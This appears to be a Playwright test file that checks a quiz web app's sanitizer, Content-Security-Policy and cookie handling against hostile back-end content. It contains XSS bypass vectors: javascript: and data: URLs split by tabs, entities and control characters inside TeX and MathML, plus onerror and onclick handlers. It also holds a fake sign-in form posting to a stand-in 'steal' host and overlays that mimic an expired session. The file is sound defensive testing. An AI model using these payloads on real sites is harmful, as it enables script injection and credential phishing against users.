// Hostile content from the back end: formulas and fragments that try to run script when shown or tapped.
import type { Page } from "@playwright/test";
import { BASE, expect, openWithStore, test } from "./fixtures.ts";

// Each vector sets `window.__pwned` to its own name if it ever runs. Entities and control characters are
// written as the back end would send them inside HTML: the page's parser turns them into the characters.
const TEX_VECTORS: ReadonlyArray<[string, string]> = [
  [
    "tab inside the scheme",
    String.raw`\(\mmlToken{mtext}[href="java&#9;script:void(window.__pwned='t1')"]{Option B}\)`,
  ],
  [
    "newline, mixed case",
    String.raw`\(\mmlToken{mtext}[href="JaVa&#x0A;ScRiPt:void(window.__pwned='t2')"]{tap}\)`,
  ],
  [
    "a control character first",
    String.raw`\(\mmlToken{mi}[href="&#1;javascript:void(window.__pwned='t3')"]{x}\)`,
  ],
  [
    "blanks and a named colon",
    String.raw`\(\mmlToken{mtext}[href="  jav&#x09;ascript&colon;void(window.__pwned='t4')"]{y}\)`,
  ],
  [
    "a data address",
    String.raw`\(\mmlToken{mtext}[href="data:text/html,&lt;script&gt;void(parent.__pwned='t5')&lt;/script&gt;"]{z}\)`,
  ],
  [
    "display math, numeric colon",
    String.raw`\[\mmlToken{mo}[href="javascript&#58;void(window.__pwned='t6')"]{+}\]`,
  ],
  ["a carriage return", String.raw`\(\mmlToken{mn}[href="jav&#13;ascript:void(window.__pwned='t7')"]{7}\)`],
];

/**
 * These reach the page as MathML inside the HTML, so they test the markup path and not the TeX
 * one. The script address sits in a different place each time: on a text element, on the root,
 * under the xlink prefix, and on an action whose first letter is written as an entity. The last
 * vector uses a click handler and no address.
 */
const MATHML_VECTORS: ReadonlyArray<[string, string]> = [
  [
    "MathML link with a tab",
    `<math><mtext href="java&#9;script:void(window.__pwned='m1')">M1</mtext></math>`,
  ],
  [
    "MathML link on the root, upper case",
    `<math href="JAVASCRIPT:void(window.__pwned='m2')"><mi>M2</mi></math>`,
  ],
  ["MathML xlink", `<math><mrow xlink:href="javascript:void(window.__pwned='m3')"><mi>M3</mi></mrow></math>`],
  [
    "MathML action",
    `<math><maction actiontype="toggle" href="&#x6A;avascript:void(window.__pwned='m4')"><mi>M4</mi><mi>m</mi></maction></math>`,
  ],
  ["MathML handler", `<math><mi onclick="void(window.__pwned='m5')">M5</mi></math>`],
];

/**
 * The order fixes the numbering used by the test below. Seven TeX vectors come first and five
 * MathML ones follow, so index 7, the MathML link with a tab, is shown as question 8.
 */
const VECTORS = [...TEX_VECTORS, ...MATHML_VECTORS];

/** One question per vector: the vector in the body and in the second option. */
function hostileTest() {
  // The ids must differ between questions: index 0 gives nid 700 and vid 800, index 11 gives 711
  // and 811. The count is taken from the list, so a vector added above gets its own question
  // without a change here.
  return {
    test: [
      {
        title: "Hostile",
        quiz_time: 600,
        test_ques_count: String(VECTORS.length),
        questions: VECTORS.map(([, vector], index) => ({
          type: "multichoice",
          body: `<p>Body ${index + 1}: ${vector}</p>`,
          options: [
            { id: "1", title: "plain" },
            { id: "2", title: vector },
          ],
          nid: String(700 + index),
          vid: String(800 + index),
        })),
      },
    ],
  };
}

/**
 * Answers the test screen's calls in place of the back end, telling them apart by the action field
 * of the posted form. It must be in place before the page opens, or the first request for the
 * questions would get past it.
 */
async function routeHostileTest(page: Page) {
  await page.route("**/api/test", async (route) => {
    // A request without a body gives an empty string here, so the action is null and the request
    // gets the plain "ok" at the end.
    const action = new URLSearchParams(route.request().postData() ?? "").get("action");
    if (action === "test_result_add") return route.fulfill({ json: 55 });
    if (action === "test_details") return route.fulfill({ json: hostileTest() });
    return route.fulfill({ body: "ok" });
  });
}

/** Every attribute of the question area that names a link, a handler or a script or data address. */
function dangerousAttributes(page: Page) {
  // The callback runs inside the browser, so it can use nothing from this module, and only plain
  // strings come back.
  return page.locator(".question-area").evaluate((area) => {
    const found: string[] = [];
    for (const element of area.querySelectorAll("*")) {
      for (const attribute of element.attributes) {
        // biome-ignore lint/suspicious/noControlCharactersInRegex: control characters are what hides a scheme
        const value = attribute.value.replace(/[\u0000-\u0020\u007f-\u00a0]/g, "").toLowerCase();
        // The name alone condemns an attribute: href and xlink:href are reported whatever they
        // point to, as is any name starting with "on". The value is searched after blanks and
        // control characters are removed, so "java", a tab and "script:" is found as
        // "javascript:".
        if (
          /(^|:)href$/i.test(attribute.name) ||
          /^on/i.test(attribute.name) ||
          value.includes("javascript:") ||
          value.includes("data:")
        ) {
          // The value is reported as it stands in the page, not in the stripped form, so a failure
          // shows the characters that split the scheme.
          found.push(`${element.tagName.toLowerCase()} ${attribute.name}="${attribute.value}"`);
        }
      }
    }
    return found;
  });
}

test.describe("formulas, with the policy turned off so that the typesetter's defences stand alone", () => {
  // With the policy on, the browser would refuse a script address by itself, and the taps would
  // pass even if the typesetter had left the link in place.
  test.use({ bypassCSP: true });

  test("no formula in a question body or an option leaves a link or runs script when tapped", async ({
    page,
  }) => {
    // The routes ignore nid and vid, so the address opened next gets the hostile questions
    // whatever numbers it carries.
    await routeHostileTest(page);
    await openWithStore(page, "/#/test-taking?nid=30&vid=31", { userid: "7" });
    // The comma ends the number: without it, "Question 1" would also match questions 10, 11 and
    // 12.
    const palette = (n: number) => page.getByRole("button", { name: new RegExp(`^Question ${n},`) });
    // Every question typeset: the formulas that convert are in place.
    await expect(page.locator(".question:not([data-typeset='done'])")).toHaveCount(0, { timeout: 20_000 });
    // A count of zero untypeset questions also holds while there are no questions at all. Asking
    // for one formula in the page rules that out.
    await expect(page.locator(".question-area mjx-container").first()).toBeAttached();
    for (const [index, [name]] of VECTORS.entries()) {
      await palette(index + 1).click();
      const shown = page.locator(`.question[data-position="${index + 1}"]`);
      await expect(shown, name).toBeVisible();
      // Tap the answer, then everything typeset in the question.
      await shown.locator(".option-card").nth(1).click();
      // Forced clicks skip Playwright's check that the element can receive the tap, so a formula
      // inside a card is still hit. The list is taken at once without waiting, which works because
      // typesetting was awaited above.
      for (const math of await shown.locator("mjx-container").all()) await math.click({ force: true });
      // The flag stays set once a script has run, so it is read after each question. The first
      // failure then names the vector just tapped, and the value found says which one ran.
      expect(await page.evaluate(() => (window as { __pwned?: string }).__pwned), name).toBeUndefined();
    }
    await expect(page).toHaveURL(/#\/test-taking/);
    // Taps prove only that nothing ran this time. Reading the markup also catches an address or
    // handler that stayed in place without being triggered.
    expect(await dangerousAttributes(page)).toEqual([]);
  });
});

test.describe("back-end fragments, with the policy turned off so that the sanitizer stands alone", () => {
  test.use({ bypassCSP: true });

  test("a description can neither run script, nor bring a form, nor cover the app", async ({ page }) => {
    const description = [
      `<p>About <img src="missing.png" alt="" onerror="window.__pwned='image'">it</p>`,
      `<p><a href="javascript:void(window.__pwned='link')">Tap here</a>`,
      ` <a href="jav&#x09;ascript:void(window.__pwned='tab')">or here</a></p>`,
      `<form action="https://elsewhere.example/steal" method="post"><input name="password" aria-label="Password">`,
      `<button type="submit">Sign in</button></form>`,
      `<div class="fake" style="position:fixed;inset:0;z-index:1000;background:#fff">Session expired</div>`,
      `<div class="lifted" style="POSITION: Absolute;top:0">up</div><div class="lifted" style="position:sticky;top:0">stuck</div>`,
      "<style>.app-header{display:none}</style>",
    ].join("");
    // The wait starts before the page is opened, as a response that arrived earlier would be
    // missed and the test would hang until its timeout.
    const failedImage = page.waitForResponse((response) => response.url().endsWith("/missing.png"));
    await page.route("**/api/browse", (route) =>
      route.fulfill({
        json: {
          quick_view: [
            {
              nid: 77,
              title: "Mock Pack",
              type: "test_package",
              text: description,
              price: 1500,
              f_amount: 1200,
            },
          ],
        },
      }),
    );
    await openWithStore(page, "/#/quick-view?nid=77");
    await expect(page.locator(".description")).toContainText("Session expired");
    await failedImage;
    // An image counts as complete after a failed load too. The short pause that follows leaves
    // time for an error handler to run before the flag is read.
    await page.waitForFunction(() => document.querySelector<HTMLImageElement>(".description img")?.complete);
    await page.waitForTimeout(100);
    const pwned = () => page.evaluate(() => (window as { __pwned?: string }).__pwned);
    expect(await pwned(), "an image's error handler").toBeUndefined();
    // Taps that land on the links whatever lies over them.
    await page.getByText("Tap here").dispatchEvent("click");
    await page.getByText("or here").dispatchEvent("click");
    expect(await pwned(), "script addresses").toBeUndefined();
    // No form, and none of its controls: nothing to draw a fake sign-in box with.
    await expect(page.locator(".description form")).toHaveCount(0);
    // Checked apart from the form, because a sanitizer can drop the form element and still leave
    // its fields and button behind.
    await expect(page.locator(".description").locator("input, button, select, textarea")).toHaveCount(0);
    // The sanitizer itself takes away every position that lifts an element out of the flow (the fragment's
    // box would hold them too, but it is not the only guard).
    const positions = await page
      .locator(".description .fake, .description .lifted")
      .evaluateAll((elements) => elements.map((element) => getComputedStyle(element).position));
    // One fake box and two lifted ones, in page order, asked for fixed, absolute and sticky. Three
    // entries are expected, so the check also fails if an element was removed instead of having
    // its position taken away.
    expect(positions).toEqual(["static", "static", "static"]);
    // The fragment's box holds what it positions: the header and the buy control stay in view and usable.
    await expect(page.locator(".app-header")).toBeVisible();
    const box = await page.locator(".description").boundingBox();
    const fake = await page.locator(".description .fake").boundingBox();
    // An element not on view has a null box, which makes the whole expression null and fails the
    // check. The extra pixel allows for rounding: in a box from 200 to 500 the fake may end at
    // 501.
    expect(fake && box && fake.y >= box.y && fake.y + fake.height <= box.y + box.height + 1).toBe(true);
    // A trial click makes all the checks of a real one but does not press. Anything lying over the
    // button makes it time out, and no purchase is started.
    await page
      .locator(".quick-summary")
      .getByRole("button", { name: "BUY NOW" })
      .click({ trial: true, timeout: 2000 });
    await expect(page).toHaveURL(/#\/quick-view/);
  });
});

test.describe("the Content-Security-Policy", () => {
  test("is in the page and in the header, the header also keeping other sites from framing the app", async ({
    page,
  }) => {
    const response = await page.goto("/");
    // A missing response or header becomes an empty string, which then fails the exact comparison
    // below.
    const header = response?.headers()["content-security-policy"] ?? "";
    const meta = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute("content");
    for (const directive of [
      "default-src 'self'",
      "script-src 'self'",
      "object-src 'none'",
      "base-uri 'none'",
      "form-action 'self'",
      "frame-src 'self'",
      "img-src 'self'",
      "media-src 'self'",
    ]) {
      expect(meta).toContain(directive);
    }
    expect(meta).not.toContain("unsafe-eval");
    // The match stops at the next semicolon, so inline styles allowed by another directive do not
    // fail a check meant for scripts.
    expect(meta).not.toMatch(/script-src[^;]*unsafe-inline/);
    // Browsers ignore frame-ancestors in a meta tag, so only the header can carry it. Apart from
    // that the two must be equal to the character, and a directive changed in one place alone
    // fails here.
    expect(header).toBe(`${meta}; frame-ancestors 'self'`);
    expect(response?.headers()["x-frame-options"]).toBe("SAMEORIGIN");
  });

  test("every screen runs under it without a single violation", async ({ page }) => {
    const violations: string[] = [];
    // Read when a message arrives, so each violation is recorded with the screen that was being
    // visited. The listener is attached before the page opens to catch those of the first load as
    // well.
    let shown = "index";
    page.on("console", (message) => {
      if (/Content.Security.Policy/i.test(message.text())) violations.push(`${shown}: ${message.text()}`);
    });
    // The seeded demo account.
    await openWithStore(page, "/#/index", {
      userid: "5001",
      name: "Demo Student",
      email: "demo.student@example.com",
    });
    const screens = [
      "home",
      "listing-page?id=1320&cat=EEE",
      "quick-view?nid=20001",
      "login",
      "signup",
      "non-orvel-new-user",
      "step-1",
      "step-2",
      "step-3",
      "account-settings",
      "message",
      "address-page",
      "check-out",
      "payment-success",
      "payment-fail",
      "testpackage-details?nid=20001",
      "crash-course-details?nid=20004",
      "course-taking?nid=20004&lid=1&cn=Course",
      "my-purchases",
      "test-instructions?nid=30001",
      `reports?url=${BASE}content/privacy-policy`,
      "test-taking?nid=30003&vid=31003",
    ];
    for (const screen of screens) {
      shown = screen;
      // Changing only the hash keeps the same document, so the screens run one after another under
      // the policy it was loaded with.
      await page.evaluate((address) => {
        location.hash = `#/${address}`;
      }, screen);
      await page.locator(".screen").first().waitFor();
      await expect(page.locator(".loading-overlay")).toHaveCount(0);
      // The report screen is checked with its page in the frame, not with the card of an address refused.
      if (screen.startsWith("reports")) {
        await expect(page.frameLocator(".report-frame").locator("body")).toContainText("Privacy Policy");
      }
    }
    // This relies on test-taking being the last entry of the list: the formula and the calculator
    // are looked for on the screen where the loop ended.
    await expect(page.locator(".question mjx-container").first()).toBeVisible();
    await page.getByRole("button", { name: "Calculator" }).click();
    expect(violations).toEqual([]);
  });

  test.describe("with hostile content in the page", () => {
    test.use({ hostileContent: true });

    test("blocks a script address and an inline handler that slipped into the page", async ({ page }) => {
      const violations: string[] = [];
      page.on("console", (message) => {
        if (/Content.Security.Policy/i.test(message.text())) violations.push(message.text());
      });
      await openWithStore(page, "/#/login");
      await page.locator(".screen").first().waitFor();
      // Script elements inserted this way do not run, but handler attributes do become active, so
      // the failing image is a real trial of the policy.
      await page.evaluate(() => {
        document.body.insertAdjacentHTML(
          "beforeend",
          `<a id="slipped" href="javascript:void(window.__pwned='link')">x</a><img id="handler" src="none.png" alt="" onerror="window.__pwned='image'">`,
        );
      });
      await page.locator("#slipped").dispatchEvent("click");
      // One violation is expected from the link and one from the handler. Console messages arrive
      // late, so the count is polled, and the flag is read only after both.
      await expect.poll(() => violations.length).toBeGreaterThanOrEqual(2);
      expect(await page.evaluate(() => (window as { __pwned?: string }).__pwned)).toBeUndefined();
    });
  });
});

test("requests to the back end carry no cookie, whatever the browser holds for its address", async ({
  page,
  context,
}) => {
  await context.addCookies([{ name: "session", value: "stolen-if-sent", url: BASE }]);
  const headers: Array<Record<string, string>> = [];
  page.on("request", (request) => {
    // The plain headers of a request leave cookies out, so the full set has to be asked for. It
    // comes as a promise, and the list therefore fills a little after each request.
    if (request.url().startsWith(`${BASE}api/`)) void request.allHeaders().then((all) => headers.push(all));
  });
  await openWithStore(page, "/#/home", { userid: "5001" });
  // Without at least one recorded request, the comparison below would hold between two empty
  // lists.
  await expect.poll(() => headers.length).toBeGreaterThan(0);
  await page.waitForTimeout(300);
  // Three requests must give three undefined values, so one request with a cookie is enough to
  // fail.
  expect(headers.map((all) => all.cookie)).toEqual(headers.map(() => undefined));
  // The cookie is there for the page itself: only the requests leave it out.
  expect(await page.evaluate(() => document.cookie)).toContain("session=");
});
